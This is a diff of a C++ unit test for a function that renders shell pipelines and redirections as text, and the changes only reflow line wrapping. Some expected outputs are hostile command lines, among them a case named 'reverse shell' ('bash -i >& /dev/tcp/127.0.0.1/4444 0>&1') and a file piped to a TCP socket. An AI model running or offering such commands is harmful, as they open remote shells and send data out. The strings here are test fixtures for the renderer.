@@ -30,8 +30,7 @@ ShellMember WithStream(ShellMember m, ULONG stream, const std::u16string &path, 
     return m;
 }
 
-ShellMember Socket(ShellMember m, const std::u16string &kind, const std::u16string &address,
-                   const std::u16string &port)
+ShellMember Socket(ShellMember m, const std::u16string &kind, const std::u16string &address, const std::u16string &port)
 {
     for (ULONG s = 0; s < 3; ++s) {
         m = WithStream(m, s, kind, address, port);
@@ -39,8 +38,8 @@ ShellMember Socket(ShellMember m, const std::u16string &kind, const std::u16stri
     return m;
 }
 
-std::u16string Render(const std::vector<ShellMember> &members, bool truncated = false, USHORT capacity = SHELL_RENDER_CAPACITY,
-                      NTSTATUS *status = nullptr)
+std::u16string Render(const std::vector<ShellMember> &members, bool truncated = false,
+                      USHORT capacity = SHELL_RENDER_CAPACITY, NTSTATUS *status = nullptr)
 {
     std::vector<WCHAR> buffer(capacity);
     UNICODE_STRING out{0, static_cast<USHORT>(capacity * sizeof(WCHAR)), buffer.data()};
@@ -48,8 +47,8 @@ std::u16string Render(const std::vector<ShellMember> &members, bool truncated = 
     for (const ShellMember &m : members) {
         pointers.push_back(&m);
     }
-    const NTSTATUS result = RenderShellPipeline(&out, pointers.data(), static_cast<ULONG>(pointers.size()), kShell,
-                                                truncated);
+    const NTSTATUS result =
+        RenderShellPipeline(&out, pointers.data(), static_cast<ULONG>(pointers.size()), kShell, truncated);
     if (status != nullptr) {
         *status = result;
     }
@@ -81,7 +80,8 @@ TEST(ShellRenderTest, RendersPipelinesAndRedirections)
     const std::vector<RenderCase> cases = {
         {"pipe", {Command(u"cat f"), Command(u"grep x", 2)}, u"cat f | grep x"},
         {"append stdout",
-         {Command(u"cat f"), Appending(WithStream(Command(u"grep x", 2), SHELL_STDOUT, u"/tmp/o"), SHELL_APPEND_STDOUT)},
+         {Command(u"cat f"),
+          Appending(WithStream(Command(u"grep x", 2), SHELL_STDOUT, u"/tmp/o"), SHELL_APPEND_STDOUT)},
          u"cat f | grep x >> /tmp/o"},
         {"stdin from", {WithStream(Command(u"wc -l"), SHELL_STDIN, u"/etc/hosts")}, u"wc -l < /etc/hosts"},
         {"stderr to and append",
@@ -111,11 +111,14 @@ TEST(ShellRenderTest, RendersPipelinesAndRedirections)
                      u"/e")},
          u"x < /i > /o 2> /e"},
         {"stderr into the pipe", {StderrPiped(Command(u"ls nope")), Command(u"wc -l", 2)}, u"ls nope 2>&1 | wc -l"},
-        {"stdout to tcp socket", {WithStream(Command(u"cat f"), SHELL_STDOUT, u"/TCP", u"10.0.0.1", u"80")},
+        {"stdout to tcp socket",
+         {WithStream(Command(u"cat f"), SHELL_STDOUT, u"/TCP", u"10.0.0.1", u"80")},
          u"cat f > /dev/tcp/10.0.0.1/80"},
-        {"stdin from udp socket", {WithStream(Command(u"nc"), SHELL_STDIN, u"/UDP", u"10.0.0.2", u"53")},
+        {"stdin from udp socket",
+         {WithStream(Command(u"nc"), SHELL_STDIN, u"/UDP", u"10.0.0.2", u"53")},
          u"nc < /dev/udp/10.0.0.2/53"},
-        {"reverse shell", {Socket(Command(u"bash -i"), u"/TCP", u"127.0.0.1", u"4444")},
+        {"reverse shell",
+         {Socket(Command(u"bash -i"), u"/TCP", u"127.0.0.1", u"4444")},
          u"bash -i >& /dev/tcp/127.0.0.1/4444 0>&1"},
         {"shell itself is unknown", {Command(u"ignored", kShell), Command(u"grep x", 2)}, u"(unknown) | grep x"},
         {"missing command line stops", {Command(u"cat f"), ShellMember{}}, u"cat f | (truncated)"},
